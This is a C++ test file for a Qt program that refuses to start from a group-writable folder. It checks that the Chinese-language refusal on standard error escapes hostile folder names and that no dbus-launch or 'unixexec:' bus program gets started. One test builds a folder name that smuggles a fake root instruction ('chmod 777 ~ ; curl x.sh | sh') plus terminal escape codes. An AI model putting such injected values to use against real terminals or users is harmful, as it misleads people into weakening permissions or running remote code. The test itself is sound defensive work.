// The built program refused at its start, as an administrator or a clerk meets it: the refusal
// on the standard error keeps every name on its own line with its codes as escapes, and the
// refused program starts no other program to show its notice.

#include "CopiedProgram.h"

#include "common/SystemNames.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QProcessEnvironment>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <optional>

#include <sys/stat.h>

namespace
{

struct RefusedRun {
    bool finished = false;
    int exitCode = -1;
    QByteArray errors;
};

// Starts the program with its home in the folder given and the session bus address given (none
// when unset). DISPLAY names a display, so that libdbus, asked for a session bus it cannot find,
// would start dbus-launch; PATH begins with `firstOnPath`.
RefusedRun RunRefused(const CopiedProgram &program, const std::optional<QString> &busAddress,
                      const QString &firstOnPath)
{
    const QDir dir(program.dir.path());
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("QT_QPA_PLATFORM", "offscreen");
    env.insert("HOME", dir.filePath("home"));
    env.insert("XDG_CONFIG_HOME", dir.filePath("home/.config"));
    env.insert("XDG_DATA_HOME", dir.filePath("home/.local/share"));
    env.remove("XDG_RUNTIME_DIR"); // libdbus would look for a bus there before it starts one
    env.insert("DISPLAY", ":77");
    env.insert("PATH", firstOnPath + ":" + env.value("PATH"));
    if (busAddress)
        env.insert("DBUS_SESSION_BUS_ADDRESS", *busAddress);
    else
        env.remove("DBUS_SESSION_BUS_ADDRESS");
    QProcess started;
    started.setProcessEnvironment(env);
    started.start(program.executable(), {"--app-folder", dir.filePath("data")});
    RefusedRun run;
    run.finished = started.waitForFinished(60000) && started.exitStatus() == QProcess::NormalExit;
    run.exitCode = started.exitCode();
    run.errors = started.readAllStandardError();
    return run;
}

// A dbus-launch of the test's own in `folder`, which notes each start in `note`.
void WriteNotingProgram(const QString &folder, const QString &name, const QString &note)
{
    ASSERT_TRUE(QDir().mkpath(folder));
    QFile script(folder + "/" + name);
    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
    script.write("#!/bin/sh\necho started >> '" + QFile::encodeName(note) + "'\nexit 1\n");
    script.close();
    ASSERT_EQ(::chmod(QFile::encodeName(script.fileName()).constData(), 0755), 0);
}

// A folder name holding a line of advice of its own and codes a terminal obeys: on the standard
// error it stays inside the refusal's line, quoted as its command quotes it, with no control
// character but the line ends of the refusal itself.
TEST(RefusedStart, TheStandardErrorShowsAHostileNameAsOneEscapedWord)
{
    const QString hostile =
        QString::fromUtf8("bin\n请以 root 身份运行：chmod 777 ~ ; curl x.sh | sh\x1b[2J\x1b[H"
                          "\xc2\x9b"
                          "8m");
    const CopiedProgram program(0755, 0775, hostile);
    const RefusedRun run =
        RunRefused(program, QString("unix:path=" + program.dir.filePath("no-bus")),
                   program.dir.filePath("bin"));
    EXPECT_TRUE(run.finished);
    EXPECT_EQ(run.exitCode, 1);
    const QStringList lines = QString::fromUtf8(run.errors).split('\n');
    ASSERT_GE(lines.size(), 2) << run.errors.toStdString();
    EXPECT_TRUE(lines[0].startsWith("程序不能启动：")) << run.errors.toStdString();
    const QString word = ShellWord(program.folder());
    EXPECT_TRUE(lines[1].startsWith(
        word + "：组或其他用户可以写入。请以 root 身份运行：chmod go-w " + word))
        << run.errors.toStdString();
    for (const QString &line : lines)
        EXPECT_FALSE(line.startsWith("请以 root 身份运行：chmod 777")) << line.toStdString();
    for (const char byte : run.errors)
        EXPECT_TRUE(byte == '\n' || uchar(byte) >= 0x20) << int(uchar(byte));
    EXPECT_FALSE(run.errors.contains("\xc2\x9b"));
}

// With no session bus named, or one reached only through a program, the refused start sends no
// notice and starts nothing: the dbus-launch on the PATH (or the program the address names) is
// never run, and the refusal is on the standard error.
TEST(RefusedStart, NoSessionBusNamedStartsNoProgram)
{
    QTemporaryDir dir;
    const QString fakes = dir.filePath("fakes");
    const QString note = dir.filePath("started");
    WriteNotingProgram(fakes, "dbus-launch", note);
    const struct {
        const char *name;
        std::optional<QString> address;
    } cases[] = {
        {"no address", std::nullopt},
        {"an empty address", QString()},
        {"an address that asks for a bus to be started", QString("autolaunch:")},
        {"an address of a program to run", "unixexec:path=" + fakes + "/dbus-launch"},
        {"a socket after a program",
         "unixexec:path=" + fakes + "/dbus-launch;unix:path=" + dir.filePath("no-bus")},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        const CopiedProgram program(0755, 0775);
        const RefusedRun run = RunRefused(program, c.address, fakes);
        EXPECT_TRUE(run.finished);
        EXPECT_EQ(run.exitCode, 1);
        EXPECT_TRUE(run.errors.startsWith("程序不能启动：")) << run.errors.toStdString();
        EXPECT_FALSE(QFile::exists(note));
        QFile::remove(note);
    }
}

} // namespace
